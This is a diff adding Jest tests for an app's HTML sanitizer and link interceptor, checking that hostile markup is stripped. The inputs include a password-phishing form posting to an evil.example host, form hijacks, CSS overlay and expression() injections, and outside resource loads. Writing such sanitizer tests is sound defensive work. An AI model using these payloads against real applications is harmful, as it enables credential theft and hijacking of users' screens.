@@ -81,3 +81,104 @@ describe('rich text', () => {
     expect(opened).toEqual(['https://tickets.example/e/1']);
   });
 });
+
+// Markup the app once let through, each with what is left of it.
+describe('outside markup cannot take the app over', () => {
+  it.each([
+    [
+      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>',
+      'Sign in',
+    ],
+    ['<form id="f" action="https://evil.example/"></form><button form="f">Go</button>', 'Go'],
+    ['<p><button form="app-form" formaction="https://evil.example/">Go</button></p>', '<p>Go</p>'],
+    ['<input type="image" src="https://evil.example/i.png">', ''],
+    ['<select><option>One</option><optgroup label="g"><option>Two</option></optgroup></select>', 'OneTwo'],
+    [
+      '<textarea>Three</textarea><datalist><option value="4"></option></datalist><output>Five</output>',
+      'ThreeFive',
+    ],
+    ['<label for="app-toggle">Tap</label>', '<label>Tap</label>'],
+  ])('forms and form controls: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));
+
+  it.each([
+    ['<p>x</p><style>ion-app{visibility:hidden}</style>', '<p>x</p>'],
+    ['<svg><style>ion-app{visibility:hidden}</style></svg>', '<svg></svg>'],
+    ['<p style="position:fixed; inset:0; z-index:99999">x</p>', '<p>x</p>'],
+    [
+      '<p style="color:#336699;font-weight:bold;text-align:center;text-decoration:underline;font-style:italic">x</p>',
+      '<p style="color: #336699; font-weight: bold; text-align: center; text-decoration: underline; font-style: italic">x</p>',
+    ],
+    [
+      '<b style="background-color: rgb(255, 240, 0) !important">x</b>',
+      '<b style="background-color: rgb(255, 240, 0)">x</b>',
+    ],
+    ['<b style="color:red;background:url(https://evil.example/a.png)">x</b>', '<b style="color: red">x</b>'],
+    ['<b style="font-weight:bold;/**/position:fixed">x</b>', '<b style="font-weight: bold">x</b>'],
+    ['<b style="color:var(--ion-color-primary)">x</b>', '<b>x</b>'],
+    ['<b style="color:u\\72 l(https://evil.example/a.png)">x</b>', '<b>x</b>'],
+    ['<b style="color:expression(alert(1))">x</b>', '<b>x</b>'],
+    ['<b style="@import url(https://evil.example/a.css)">x</b>', '<b>x</b>'],
+    ['<dialog open>x</dialog><div popover="manual">y</div>', 'x<div>y</div>'],
+  ])('style sheets and positioned boxes: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));
+
+  it.each([
+    ['<div style="background:url(https://evil.example/bg.png)">x</div>', '<div>x</div>'],
+    [
+      '<picture><source srcset="https://evil.example/p.png"><img src="https://pics.example/a.png"></picture>',
+      '<picture><source><img src="https://pics.example/a.png"></picture>',
+    ],
+    ['<video src="data:video/mp4;base64,AAAA" poster="cid:part1"></video>', '<video></video>'],
+    [
+      '<audio controls=""><source src="data:audio/wav;base64,AAAA"></audio>',
+      '<audio controls=""><source></audio>',
+    ],
+    [
+      '<table background="https://evil.example/t.png"><tbody><tr><td background="https://evil.example/d.png">x</td></tr></tbody></table>',
+      '<table><tbody><tr><td>x</td></tr></tbody></table>',
+    ],
+    [
+      '<svg><image href="sms:123"></image><image href="https://pics.example/a.png"></image></svg>',
+      '<svg><image></image><image href="https://pics.example/a.png"></image></svg>',
+    ],
+    [
+      '<svg><rect fill="url(https://evil.example/f.svg#g)" stroke="url(#g)"></rect></svg>',
+      '<svg><rect stroke="url(#g)"></rect></svg>',
+    ],
+    [
+      '<svg><filter><feImage href="https://evil.example/f.svg#x"></feImage></filter></svg>',
+      '<svg><filter><feImage></feImage></filter></svg>',
+    ],
+  ])('outside loads: %s', (html, left) => expect(sanitizeHtml(html)).toBe(left));
+
+  it('a label cannot work a control of the app', () => {
+    const box = Object.assign(document.createElement('input'), { type: 'checkbox', id: 'app-toggle' });
+    const root = document.createElement('div');
+    root.innerHTML = sanitizeHtml('<label for="app-toggle">Tap</label>');
+    document.body.append(box, root);
+    root.querySelector('label')!.click();
+    expect(box.checked).toBe(false);
+    box.remove();
+    root.remove();
+  });
+
+  it.each([
+    [
+      'an image map',
+      '<img src="m.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/area"></map>',
+      'area',
+    ],
+    ['an SVG link', '<svg><a xlink:href="https://evil.example/svg"><text>t</text></a></svg>', 'text'],
+  ])('%s opens outside the app instead of replacing it', (_what, html, tapped) => {
+    const root = document.createElement('div');
+    root.innerHTML = sanitizeHtml(html);
+    document.body.appendChild(root);
+    const opened: string[] = [];
+    const release = interceptLinks(root, undefined, (url) => opened.push(url));
+    const ev = new MouseEvent('click', { bubbles: true, cancelable: true });
+    root.querySelector(tapped)!.dispatchEvent(ev);
+    expect(ev.defaultPrevented).toBe(true);
+    expect(opened).toEqual([expect.stringMatching(/^https:\/\/evil\.example\//)]);
+    release();
+    root.remove();
+  });
+});
